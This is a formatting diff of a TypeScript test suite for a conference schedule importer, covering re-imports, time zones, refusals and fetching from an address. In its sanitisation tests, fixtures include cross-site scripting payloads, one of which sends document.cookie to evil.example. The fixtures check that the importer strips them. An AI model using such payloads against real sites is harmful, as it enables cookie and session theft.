@@ -53,13 +53,16 @@ describe('importing the real export', { skip: SKIP_SHARED }, () => {
     const config = (await store.conference('democon'))?.moduleConfig as Record<string, unknown>;
     assert.equal(config.timezone, 'Etc/GMT-1');
     assert.deepEqual([...(config.session_types as string[])].sort(), ['Horizontal', 'Phased']);
-    assert.deepEqual((config.session_room_array as { session_room_name: string }[]).map((r) => r.session_room_name), ['Gray Room', 'Tan Room']);
+    assert.deepEqual(
+      (config.session_room_array as { session_room_name: string }[]).map((r) => r.session_room_name),
+      ['Gray Room', 'Tan Room'],
+    );
 
-    const before = (await store.fingerprint());
+    const before = await store.fingerprint();
     const again = await runImport(store, { source: sharedFile('pretalx-democon.json'), conf: 'democon' });
     assert.equal(again.code, 0);
     assert.match(again.out, /Nothing changed/);
-    assert.equal((await store.fingerprint()), before);
+    assert.equal(await store.fingerprint(), before);
   });
 });
 
@@ -90,13 +93,24 @@ describe('re-importing a changed schedule', () => {
     assert.equal(moved.SessionsID, idsBefore.get('Workshop on Engines'));
     assert.deepEqual([moved.room, moved.pretty_time], ['Main Hall', '11:00 AM']);
     assert.equal((await storeRows(store, 'Speakers', 'fixt')).find((s) => s.SpeakersID === 101)?.name, 'Augusta Ada King');
-    assert.equal((await sessions(store, 'fixt')).some((r) => r.title === 'Closing'), false);
+    assert.equal(
+      (await sessions(store, 'fixt')).some((r) => r.title === 'Closing'),
+      false,
+    );
 
     // Only what changed carries a change time after the seed's export (the opening names its renamed speaker).
     const changed = (await store.rows('Sessions', 'fixt', { since: seed.timestamp })).map((r) => [r.row.title, r.removed]);
-    assert.deepEqual(changed.sort(), [['Closing', true], ['Lightning Talks', false], ['Opening', false], ['Workshop on Engines', false]]);
+    assert.deepEqual(changed.sort(), [
+      ['Closing', true],
+      ['Lightning Talks', false],
+      ['Opening', false],
+      ['Workshop on Engines', false],
+    ]);
     const speakersChanged = (await store.rows('Speakers', 'fixt', { since: seed.timestamp })).map((r) => [r.row.SpeakersID, r.removed]);
-    assert.deepEqual(speakersChanged.sort(), [[101, false], [103, true]]);
+    assert.deepEqual(speakersChanged.sort(), [
+      [101, false],
+      [103, true],
+    ]);
     applyBatch(device, await sessionsDelta(store, 'fixt', seed.timestamp));
     assert.deepEqual(deviceRows(device, 'Sessions', 'fixt'), await storeRows(store, 'Sessions', 'fixt'));
     assert.deepEqual(deviceRows(device, 'Speakers', 'fixt'), await storeRows(store, 'Speakers', 'fixt'));
@@ -107,7 +121,7 @@ describe('re-importing a changed schedule', () => {
     const { store, dir } = await fresh();
     assert.equal((await runImport(store, { source: writeTemp(dir, 'v1.json', daysFormJson(baseEvents())), newSlug: 'fixt', title: 'Fixture' })).code, 0);
     const colours = new Map((await sessions(store, 'fixt')).map((r) => [r.program_track_name, r.program_track_color]));
-    const since = (await store.nextStamp());
+    const since = await store.nextStamp();
 
     // The opening moves after the workshop, so the first event of the day is now of the other track.
     const events = baseEvents();
@@ -115,7 +129,10 @@ describe('re-importing a changed schedule', () => {
     const result = await runImport(store, { source: writeTemp(dir, 'v2.json', daysFormJson(events)), conf: 'fixt' });
     assert.equal(result.code, 0, result.err);
     assert.match(result.out, /Sessions: 0 added, 1 changed, 0 removed/);
-    assert.deepEqual((await store.rows('Sessions', 'fixt', { since })).map((r) => r.row.title), ['Opening']);
+    assert.deepEqual(
+      (await store.rows('Sessions', 'fixt', { since })).map((r) => r.row.title),
+      ['Opening'],
+    );
     for (const r of await sessions(store, 'fixt')) assert.equal(r.program_track_color, colours.get(r.program_track_name), String(r.title));
     const tracks = (await store.conference('fixt'))?.moduleConfig.program_track_array as { program_track_name: string; program_track_color: string }[];
     for (const t of tracks) assert.equal(t.program_track_color, colours.get(t.program_track_name));
@@ -171,7 +188,11 @@ describe('the other forms and what they carry', () => {
     assert.match(json.err, /\/schedule\/conference: must have required property 'daysCount'/);
     assert.match(json.err, /rooms\/Main Hall\/\*: must NOT have additional properties \("answers"\)/);
     assert.equal((await sessions(store, 'warned')).length, 3);
-    const xml = await runImport(store, { source: writeTemp(dir, 'w.xml', xmlForm(baseEvents()).replace('<acronym>fixt</acronym>', '<acronym>FIXT</acronym>')), newSlug: 'warnedxml', title: 'W' });
+    const xml = await runImport(store, {
+      source: writeTemp(dir, 'w.xml', xmlForm(baseEvents()).replace('<acronym>fixt</acronym>', '<acronym>FIXT</acronym>')),
+      newSlug: 'warnedxml',
+      title: 'W',
+    });
     assert.equal(xml.code, 0);
     assert.match(xml.err, /Element 'acronym'/);
     assert.equal((await sessions(store, 'warnedxml')).length, 3);
@@ -181,10 +202,14 @@ describe('the other forms and what they carry', () => {
     const { store, dir } = await fresh();
     const doc = JSON.parse(daysFormJson(baseEvents()));
     const event = doc.schedule.conference.days[0].rooms['Main Hall'][0];
-    event.description = '<p>Welcome<script>document.location="https://evil.example/?"+document.cookie</script></p><img src=x onerror=alert(1)><a href="javascript:alert(1)">more</a>';
+    event.description =
+      '<p>Welcome<script>document.location="https://evil.example/?"+document.cookie</script></p><img src=x onerror=alert(1)><a href="javascript:alert(1)">more</a>';
     event.subtitle = 'Why we <b>meet</b>';
     event.attachments = [{ url: '/media/opening-slides.pdf', title: 'Slides' }];
-    event.links = [{ url: 'https://video.example/opening', title: 'Recording' }, { url: 'javascript:alert(1)', title: 'Bad' }];
+    event.links = [
+      { url: 'https://video.example/opening', title: 'Recording' },
+      { url: 'javascript:alert(1)', title: 'Bad' },
+    ];
     doc.schedule.base_url = 'https://cfp.example/';
     const r = await runImport(store, { source: writeTemp(dir, 'h.json', JSON.stringify(doc)), newSlug: 'hostile', title: 'H' });
     assert.equal(r.code, 0, r.err);
@@ -261,18 +286,21 @@ describe('time zones', () => {
   for (const c of cases) {
     test(c.name, async () => {
       const { store, dir } = await fresh();
-      const before = (await store.fingerprint());
+      const before = await store.fingerprint();
       const r = await runImport(store, { source: writeTemp(dir, 'z.json', daysFormJson(c.events, c.conference)), newSlug: 'zoned', title: 'Z', timezone: c.timezone });
       if (c.refusal) {
         assert.equal(r.code, 1);
         assert.match(r.err, c.refusal);
-        assert.equal((await store.fingerprint()), before);
+        assert.equal(await store.fingerprint(), before);
         return;
       }
       assert.equal(r.code, 0, r.err);
       assert.equal((await store.conference('zoned'))?.moduleConfig.timezone, c.zone);
       const rows = (await sessions(store, 'zoned')).sort((a, b) => Number(a.SessionsID) - Number(b.SessionsID));
-      assert.deepEqual(rows.map((x) => x.pretty_time), c.times);
+      assert.deepEqual(
+        rows.map((x) => x.pretty_time),
+        c.times,
+      );
       if (c.name.includes('clock change')) assert.equal(Number(rows[1]?.timestamp) - Number(rows[0]?.timestamp), (2 * 24 + 1) * 3600_000);
     });
   }
@@ -296,12 +324,12 @@ describe('refusals', () => {
   for (const [name, text, message] of cases) {
     test(`${name} is refused, naming what is wrong, and changes nothing`, async () => {
       const { store, dir } = await fresh();
-      const before = (await store.fingerprint());
+      const before = await store.fingerprint();
       const r = await runImport(store, { source: writeTemp(dir, 'bad.txt', text), newSlug: 'bad', title: 'Bad' });
       assert.equal(r.code, 1);
       assert.match(r.err, message);
       assert.match(r.err, /Nothing was changed/);
-      assert.equal((await store.fingerprint()), before);
+      assert.equal(await store.fingerprint(), before);
     });
   }
 });
@@ -309,7 +337,10 @@ describe('refusals', () => {
 describe('descriptions', () => {
   test('HTML is sanitised, Markdown and plain text become HTML', async () => {
     const cases: [string, string][] = [
-      ['<p onclick="steal()">Hi <script>alert(1)</script><img src=x onerror="alert(2)"><a href="javascript:alert(3)">x</a> <a href="https://ok.example/">ok</a></p><style>p{}</style>', '<p>Hi <a>x</a> <a href="https://ok.example/">ok</a></p>'],
+      [
+        '<p onclick="steal()">Hi <script>alert(1)</script><img src=x onerror="alert(2)"><a href="javascript:alert(3)">x</a> <a href="https://ok.example/">ok</a></p><style>p{}</style>',
+        '<p>Hi <a>x</a> <a href="https://ok.example/">ok</a></p>',
+      ],
       ['**Bold** and _em_\n\n- one\n- two', '<p><strong>Bold</strong> and <em>em</em></p>\n<ul>\n<li>one</li>\n<li>two</li>\n</ul>'],
       ['Line one\nline two', '<p>Line one<br />\nline two</p>'],
       ['Markdown <script>alert(1)</script> [link](javascript:alert(1))', 'Markdown  [link](javascript:alert(1))'],
@@ -339,7 +370,10 @@ describe('following an address', () => {
       if (runs === 2) body = daysFormJson(baseEvents().slice(0, 2));
       return runs < 3;
     };
-    const code = await runImportSchedule(['import-schedule', 'https://cfp.example/fixt/schedule.json', '--new', 'followed', '--title', 'Followed', '--every', '15'], store, io, { fetch: fetchStub, wait });
+    const code = await runImportSchedule(['import-schedule', 'https://cfp.example/fixt/schedule.json', '--new', 'followed', '--title', 'Followed', '--every', '15'], store, io, {
+      fetch: fetchStub,
+      wait,
+    });
     assert.equal(code, 0, out.join('\n'));
     assert.equal(seen.length, 3);
     assert.equal(seen[0]?.['If-None-Match'], undefined);
@@ -350,7 +384,7 @@ describe('following an address', () => {
 
   test('an answer without a length that runs past the limit is refused without reading it to its end', async () => {
     const { store } = await fresh();
-    const before = (await store.fingerprint());
+    const before = await store.fingerprint();
     const megabyte = new Uint8Array(1024 * 1024).fill(0x20);
     let pulled = 0;
     const endless = () =>
@@ -368,24 +402,28 @@ describe('following an address', () => {
     assert.equal(r.code, 1);
     assert.match(r.err, /sends more than 50 MB/);
     assert.ok(pulled <= 52, `read ${pulled} MB`);
-    assert.equal((await store.fingerprint()), before);
+    assert.equal(await store.fingerprint(), before);
   });
 
   test('a refused address or file changes nothing', async () => {
     const { store, dir } = await fresh();
-    const before = (await store.fingerprint());
-    const r = await runImport(store, { source: 'https://cfp.example/gone.json', newSlug: 'gone', title: 'G' }, { fetch: (async () => new Response('no', { status: 404, statusText: 'Not Found' })) as typeof fetch });
+    const before = await store.fingerprint();
+    const r = await runImport(
+      store,
+      { source: 'https://cfp.example/gone.json', newSlug: 'gone', title: 'G' },
+      { fetch: (async () => new Response('no', { status: 404, statusText: 'Not Found' })) as typeof fetch },
+    );
     assert.match(r.err, /answered 404 Not Found/);
     const file = await runImport(store, { source: `${dir}/none.json`, conf: 'fixt28' });
     assert.match(file.err, /there is no file/);
-    assert.equal((await store.fingerprint()), before);
+    assert.equal(await store.fingerprint(), before);
   });
 });
 
 describe('the admin command', () => {
   test('a wrong call is refused with the usage and changes nothing', async () => {
     const { store } = await fresh();
-    const before = (await store.fingerprint());
+    const before = await store.fingerprint();
     const cases: [string[], RegExp][] = [
       [['import-schedule'], /give one file or address/],
       [['import-schedule', 'a.json'], /give the conference with --conf, or make a new one/],
@@ -404,6 +442,6 @@ describe('the admin command', () => {
       assert.match(err.join('\n'), message);
       assert.match(err.join('\n'), /Usage: npm run admin/);
     }
-    assert.equal((await store.fingerprint()), before);
+    assert.equal(await store.fingerprint(), before);
   });
 });
